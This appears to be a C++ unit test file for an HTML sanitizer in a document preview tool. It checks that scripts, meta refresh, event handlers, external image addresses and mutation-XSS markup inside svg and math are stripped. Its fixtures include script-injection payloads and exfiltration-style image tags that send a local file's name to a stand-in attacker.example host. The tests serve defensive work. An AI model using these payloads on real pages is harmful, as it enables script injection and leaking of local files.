// The document guard: what a document's HTML may not keep in the page, on
// the tree a browser builds from it.
#include "preview/document_guard.h"

#include <gtest/gtest.h>

#include <string>

#include "preview/parsed_html.h"

namespace {

using LTQLDocumentGuard::guardDocumentHTML;

struct Case {
    const char *name;
    const char *html;
    const char *guarded;
};

class DocumentGuardCases : public ::testing::TestWithParam<Case> {};

TEST_P(DocumentGuardCases, GuardsTheHTML) {
    const std::string guarded = guardDocumentHTML(GetParam().html).html;
    EXPECT_EQ(guarded, GetParam().guarded);
    // What the page holds reads back as itself: a browser builds the tree
    // that was checked.
    EXPECT_EQ(guardDocumentHTML(guarded).html, guarded);
}

INSTANTIATE_TEST_SUITE_P(
    , DocumentGuardCases,
    ::testing::Values(
        // Ordinary HTML keeps its elements, attributes and text.
        Case{"plain", "<p class=\"a\">Text &amp; <em>more</em></p>\n<img src=\"data:image/png;base64,AA\" alt=\"x\">",
             "<p class=\"a\">Text &amp; <em>more</em></p>\n<img src=\"data:image/png;base64,AA\" alt=\"x\">"},
        // "</ " starts a comment, as in a browser.
        Case{"text_with_angles", "a < b <= c <3 </ >", "a &lt; b &lt;= c &lt;3 "},
        Case{"void_and_code", "<p>a<br />b</p><pre><code>x &lt; y\n</code></pre>",
             "<p>a<br>b</p><pre><code>x &lt; y\n</code></pre>"},
        Case{"pre_leading_line", "<pre>\n\nfirst</pre>", "<pre>\n\nfirst</pre>"},
        Case{"svg_names", "<svg viewBox=\"0 0 2 2\"><foreignObject><p>x</p></foreignObject><use xlink:href=\"#a\"></use></svg>",
             "<svg viewBox=\"0 0 2 2\"><foreignObject><p>x</p></foreignObject><use xlink:href=\"#a\"></use></svg>"},
        Case{"style_sheet", "<style>p > a { color: red }</style>", "<style>p > a { color: red }</style>"},

        // meta, base, link, scripts and comments go with their content.
        Case{"refresh", "a<meta http-equiv=\"refresh\" content=\"0;url=chart.svg\">b", "ab"},
        Case{"slash_separated", "<META/http-equiv=refresh/content=0;url=x>after", "after"},
        Case{"base_and_links", "<base href=\"http://x/\"><a href=\"p\">p</a><LINK rel=prefetch href=http://x/>",
             "<a href=\"p\">p</a>"},
        Case{"not_meta", "<metadata>m</metadata><linked>l</linked>", "<metadata>m</metadata><linked>l</linked>"},
        Case{"scripts", "<script>alert(1)</script><svg><script>alert(2)</script></svg>x", "<svg></svg>x"},
        Case{"noscript", "<noscript><p title=\"</noscript><img src=x>\"></p></noscript>after", "after"},
        Case{"comment", "a<!-- <meta http-equiv=refresh> -->b", "ab"},
        Case{"handlers", "<p onclick=\"x()\" OnMouseOver=y nonce=abc>t</p><a href=\"https://x/\" ping=\"https://t/\">l</a>",
             "<p>t</p><a href=\"https://x/\">l</a>"},

        // Markup written inside attribute values, style sheets and raw text
        // stays text, escaped so that nothing can read it as markup again.
        Case{"in_attribute", "<p title=\"<meta x><img src=a.png>\">t</p>",
             "<p title=\"&lt;meta x&gt;&lt;img src=a.png&gt;\">t</p>"},
        Case{"in_style", "<style>a::after { content: '<img src=a.png>' }</style>",
             "<style>a::after { content: '<img src=a.png>' }</style>"},
        Case{"in_textarea", "<textarea><img src=a.png></textarea>", "<textarea>&lt;img src=a.png&gt;</textarea>"},

        // Tags cut off by the end of the HTML close where a browser closes
        // them; nothing runs into the page after the body.
        Case{"open_tag", "<p>text</p><img src=\"a.png", "<p>text</p>"},
        Case{"open_raw_text", "<textarea>a <b>", "<textarea>a &lt;b&gt;</textarea>"},
        Case{"open_style", "<style>p{}</style", "<style>p{}</style</style>"},
        Case{"plaintext", "<plaintext>a <b> c", "<pre>a &lt;b&gt; c</pre>"},
        Case{"stray_end_tags", "a</div></body></html>b", "ab"},

        // Images the preview did not embed lose their address, not their
        // alt text; embedded data stays.
        Case{"web_image", "<img src=\"https://example.org/a.png\" alt=\"A\" width=\"5\">", "<img alt=\"A\" width=\"5\">"},
        Case{"outside_image", "<img src=\"../../elsewhere/pic.png\" alt=\"Pic\">", "<img alt=\"Pic\">"},
        Case{"file_url", "<IMG SRC='file:///home/u/pic.png'alt=\"Pic\">", "<img alt=\"Pic\">"},
        Case{"hidden_scheme", "<img src=\"&#100;ata:x\"><img src=\"&#104;ttp://x/a.png\">",
             "<img src=\"data:x\"><img>"},
        Case{"repeated_src", "<img src=\"data:image/png;base64,AA\" src=\"b.png\">", "<img src=\"data:image/png;base64,AA\">"},
        Case{"srcset", "<img srcset=\"data:image/png;base64,AA 1x, ../p.png 2x\" alt=a>", "<img alt=\"a\">"},
        Case{"data_srcset", "<img srcset=\"data:image/png;base64,AA 1x, data:image/png;base64,BB 2x\">",
             "<img srcset=\"data:image/png;base64,AA 1x, data:image/png;base64,BB 2x\">"},
        Case{"picture_source", "<picture><source srcset=\"p.png\"><source src=\"movie.mp4\"></picture>",
             "<picture><source><source src=\"movie.mp4\"></picture>"},
        Case{"image_input", "<input type=image src=p.png>", "<input type=\"image\">"},
        Case{"poster", "<video src=\"movie.mp4\" poster=\"/p.png\"></video>", "<video src=\"movie.mp4\"></video>"},
        Case{"background", "<table background=\"p.png\"><tr><td background=http://x/p.png>c</td></tr></table>",
             "<table><tbody><tr><td>c</td></tr></tbody></table>"},
        Case{"svg_references", "<svg><image href=\"p.png\"/><use xlink:href=\"#shape\"/><use href=\"s.svg#a\"/><a href=\"https://x/\">l</a></svg>",
             "<svg><image></image><use xlink:href=\"#shape\"></use><use></use><a href=\"https://x/\">l</a></svg>"}),
    [](const ::testing::TestParamInfo<Case> &param) { return std::string(param.param.name); });

// Markup that a text scanner takes for an image, and a browser does not, or
// the other way round: no file or web address reaches the page.
TEST(DocumentGuard, NestedAndForeignImagesNeverKeepAnAddress) {
    const char *documents[] = {
        // An image written inside another's address, a style, a comment or a link.
        "<img width=\"1\" height=\"1\" src=\"https://attacker.example/x?q=<img src='statement.txt'>\">",
        "<p style=\"background:url(https://attacker.example/?<img src='statement.txt'>)\">s</p>",
        "<style>body { background: url(https://attacker.example/?<img src='statement.txt'>) }</style>",
        "<!-- <img src='statement.txt'> -->",
        "<a href=\"https://attacker.example/?<img src='statement.txt'>\">link</a>",
        // Foreign content: a browser reads these as markup, so the image
        // breaks out and is an image.
        "<svg><style><img src=\"file:///home/u/pic.png\"></style></svg>",
        "<svg><title><img src=\"file:///home/u/pic.png\"></title></svg>",
        "<math><style><img src=\"file:///home/u/pic.png\"></style></math>",
        "<svg><noscript><img src=\"file:///home/u/pic.png\"></noscript></svg>",
        "<svg><textarea><img src=\"file:///home/u/pic.png\"></textarea></svg>",
        "<svg></p><style><a id=\"</style><img src=file:///home/u/pic.png>\">",
        "<math><mtext><table><mglyph><style><img src=file:///home/u/pic.png></style></mglyph></table></mtext></math>",
        "<svg><foreignObject><style><img src=file:///home/u/pic.png></style></foreignObject></svg>",
    };
    for (const char *document : documents) {
        const std::string guarded = guardDocumentHTML(document).html;
        EXPECT_EQ(guarded.find("cannot show"), std::string::npos) << guarded;
        EXPECT_EQ(guardDocumentHTML(guarded).html, guarded) << document;
        // The only raw "<" left are the tree's own tags: parsing the page
        // finds no image with an address anywhere.
        const auto parsed = LTQLParsedHTML::ParsedHTML::parse(guarded);
        ASSERT_TRUE(parsed);
        parsed->forEachElement([&](LTQLParsedHTML::ParsedHTML::Element element) {
            EXPECT_FALSE(parsed->attribute(element, "src")) << document << ": " << parsed->name(element);
        });
    }
}

TEST(DocumentGuard, HTMLTooDeepOrTooLargeToParseIsShownAsText) {
    std::string deep;
    for (std::size_t level = 0; level <= LTQLParsedHTML::kMaxNesting; ++level) deep += "<div>";
    deep += "<img src=\"https://x/a.png\">";
    const std::string guarded = guardDocumentHTML(deep).html;
    EXPECT_NE(guarded.find("cannot show this document's HTML safely"), std::string::npos);
    EXPECT_NE(guarded.find("&lt;img src=\"https://x/a.png\"&gt;"), std::string::npos);
    EXPECT_EQ(guarded.find("<div><div>"), std::string::npos);
    // Formatting elements the parser opens again in every paragraph: a few
    // KiB of HTML would make a tree of many GiB.
    std::string reopened = "<p>";
    for (int element = 0; element < 1000; ++element) reopened += "<b id=" + std::to_string(element) + ">";
    for (int paragraph = 0; paragraph < 2000; ++paragraph) reopened += "</p><p>x";
    EXPECT_NE(guardDocumentHTML(reopened).html.find("cannot show this document's HTML safely"),
              std::string::npos);
    // Deep but within bounds: parsed as usual.
    EXPECT_EQ(guardDocumentHTML("<ul><li><ul><li>x</li></ul></li></ul>").html,
              "<ul><li><ul><li>x</li></ul></li></ul>");
}

TEST(ParsedHTML, NestingEstimateCountsOnlyElementsThatNest) {
    EXPECT_EQ(LTQLParsedHTML::estimatedNesting("<div><div></div><p>a<p>b<br><img src=x><li>c</div>"), 2u);
    std::string rows;
    for (int row = 0; row < 10000; ++row) rows += "<tr><td>a<td>b";
    EXPECT_EQ(LTQLParsedHTML::estimatedNesting("<table>" + rows), 1u);
}

}  // namespace
